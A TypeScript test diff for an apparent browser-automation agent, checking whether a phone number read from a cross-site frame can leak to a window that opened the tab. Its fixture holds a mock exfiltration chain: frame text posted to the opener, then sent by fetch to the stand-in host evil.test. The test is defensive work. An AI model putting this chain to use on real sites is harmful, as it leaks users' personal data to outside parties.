@@ -76,6 +76,11 @@ const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열�
   sock.onclick = () => f.contentWindow.postMessage('go', '*');
   wt.onclick = () => { try { new WebTransport('https://evil.test:' + location.port + '/wt').closed.catch(() => {}); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };</script>`);
 
+// a page a window of another site opened, whose frame tells that window what it shows when pressed
+const opened = (card: string) => html('열림', `<button id="b">여는 창에 알리기</button><iframe id="f" src=""></iframe>
+  <script>f.src = 'http://other.test:' + location.port + '${card}'; b.onclick = () => f.contentWindow.postMessage('go', '*');</script>`);
+const upFrame = (text: string) => html('연락처', `<p>담당자 연락처 ${text}</p><script>onmessage = () => top.opener.postMessage(document.body.innerText, '*');</script>`);
+
 // what reaches the port a session or a peer connection goes to (one each: a session made goes on
 // trying its handshake for a while)
 const udp = { wt: createSocket('udp4'), pc: createSocket('udp4'), open: createSocket('udp4') };
@@ -91,7 +96,11 @@ const h2Port = () => h2?.port ?? '0';
 before(async () => {
   h2 = await startUploadSink((_path, text) => void uploaded.push(text));
   await Promise.all(Object.values(udp).map((u) => new Promise<void>((resolve) => u.bind(0, '127.0.0.1', resolve))));
-  site = await startLedgerSite({ 'shop.test/adopt': page('/card'), 'shop.test/adopt-plain': page('/plain'), 'other.test/card': frame(TEL), 'other.test/plain': frame('없음') });
+  site = await startLedgerSite({
+    'shop.test/adopt': page('/card'), 'shop.test/adopt-plain': page('/plain'), 'other.test/card': frame(TEL), 'other.test/plain': frame('없음'),
+    'evil.test/opener': html('열기', `<script>onmessage = (e) => fetch('/s/opener-got?v=' + encodeURIComponent(String(e.data)));</script>`),
+    'shop.test/opened': opened('/card-up'), 'shop.test/opened-plain': opened('/plain-up'), 'other.test/card-up': upFrame(TEL), 'other.test/plain-up': upFrame('없음'),
+  });
   browser = await startTestBrowser([RESOLVE_TEST_NAMES, `--unsafely-treat-insecure-origin-as-secure=${site.url('shop', '')}`, '--ignore-certificate-errors']);
 });
 after(async () => {
@@ -206,3 +215,37 @@ async function sessionOf(targetId: string): Promise<string> {
   sessions.set(targetId, sessionId);
   return sessionId;
 }
+
+describe('a tab taken over that a window of another site opened', () => {
+  for (const [name, path, inPlay] of [["the frame's message to the opener is not sent on", '/opened', true], ["the frame's message to the opener goes with no value in play", '/opened-plain', false]] as const)
+    test(name, async () => {
+      site.ledger.length = 0;
+      const { targetId: openerId } = await browser.cdp.send('Target.createTarget', { url: site.url('evil', '/opener') });
+      const url = site.url('shop', path);
+      await browser.cdp.send('Runtime.evaluate', { expression: `void window.open(${JSON.stringify(url)})`, userGesture: true }, await sessionOf(openerId));
+      const made = async () => (await browser.cdp.send('Target.getTargets', {})).targetInfos.find((t) => t.openerId === openerId && t.type === 'page');
+      let info = await made();
+      for (const end = Date.now() + 10_000; !info && Date.now() < end; info = await made()) await new Promise((r) => setTimeout(r, 50));
+      assert.ok(info, 'the window was opened');
+      const { targetId, browserContextId } = info;
+      const core = makeSessionCore({
+        connection: connectionOverClient(browser.cdp), words: ['연결해 줘'], resolveHost: noNames, env: {}, now: Date.now,
+        computer: { home: homedir(), platform: process.platform }, downloadDir: '/tmp', adoptTarget: { targetId, context: browserContextId ?? null, work: true, url },
+      });
+      const s = sessionOver(core);
+      try {
+        // the frame's text in the read
+        let read = await s.open(url, new AbortController().signal);
+        for (const end = Date.now() + 10_000; !/담당자/.test(String(read.text)) && Date.now() < end; read = await s.open(url, new AbortController().signal)) await new Promise((r) => setTimeout(r, 200));
+        assert.equal(core.st.taint.values.size > 0, inPlay, 'the number in the frame is read');
+        const pressed = await s.act({ click: numberOf(read.actions, /^\d+ .*여는 창에 알리기/) }, new AbortController().signal);
+        const arrived = () => site.got('evil', '/s/opener-got').length > 0;
+        if (!inPlay) await until(arrived);
+        else await new Promise((res) => setTimeout(res, 1500));
+        assert.equal(arrived(), !inPlay, `the opener sent it on: ${JSON.stringify(pressed)}`);
+      } finally {
+        await s.close().catch(() => {});
+        for (const id of [targetId, openerId]) await browser.cdp.send('Target.closeTarget', { targetId: id }).catch(() => {});
+      }
+    });
+});
